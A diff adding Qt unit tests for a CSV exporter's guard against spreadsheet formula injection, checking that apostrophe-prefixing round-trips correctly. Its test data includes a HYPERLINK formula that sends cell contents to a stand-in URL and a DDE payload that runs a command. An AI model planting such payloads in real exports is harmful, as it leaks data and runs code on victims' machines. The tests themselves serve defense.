@@ -60,6 +60,39 @@ class TestCsvExport final : public QObject {
     QTemporaryDir m_dir;
 
 private slots:
+    // The guard against formulas in the spreadsheet forms: a leading
+    // apostrophe before what a spreadsheet would run, and one more before
+    // apostrophes that lead to such a character, so that it undoes exactly.
+    void formulaGuard_data()
+    {
+        QTest::addColumn<QByteArray>("cell");
+        QTest::addColumn<QByteArray>("guarded");
+        QTest::newRow("formula") << QByteArray("=HYPERLINK(\"http://x\"&A1,\"click\")")
+                                 << QByteArray("'=HYPERLINK(\"http://x\"&A1,\"click\")");
+        QTest::newRow("plus") << QByteArray("+1+cmd|' /C calc'!A0")
+                              << QByteArray("'+1+cmd|' /C calc'!A0");
+        QTest::newRow("minus") << QByteArray("-2+3") << QByteArray("'-2+3");
+        QTest::newRow("at") << QByteArray("@SUM(1,2)") << QByteArray("'@SUM(1,2)");
+        QTest::newRow("tab") << QByteArray("\t=1") << QByteArray("'\t=1");
+        QTest::newRow("carriage return") << QByteArray("\r=1") << QByteArray("'\r=1");
+        QTest::newRow("guard already there") << QByteArray("'=1") << QByteArray("''=1");
+        QTest::newRow("two before a formula") << QByteArray("''-1") << QByteArray("'''-1");
+        QTest::newRow("apostrophe before text") << QByteArray("'golf") << QByteArray("'golf");
+        QTest::newRow("apostrophes only") << QByteArray("''") << QByteArray("''");
+        QTest::newRow("inside") << QByteArray("a=b") << QByteArray("a=b");
+        QTest::newRow("blank first") << QByteArray(" =1") << QByteArray(" =1");
+        QTest::newRow("line feed first") << QByteArray("\n=1") << QByteArray("\n=1");
+        QTest::newRow("count") << QByteArray("1,234") << QByteArray("1,234");
+        QTest::newRow("empty") << QByteArray() << QByteArray();
+    }
+    void formulaGuard()
+    {
+        QFETCH(QByteArray, cell);
+        QFETCH(QByteArray, guarded);
+        QCOMPARE(guardFormula(cell), guarded);
+        QCOMPARE(unguardFormula(guarded), cell);
+    }
+
     void lineFormat_data()
     {
         QTest::addColumn<QByteArrayList>("fields");
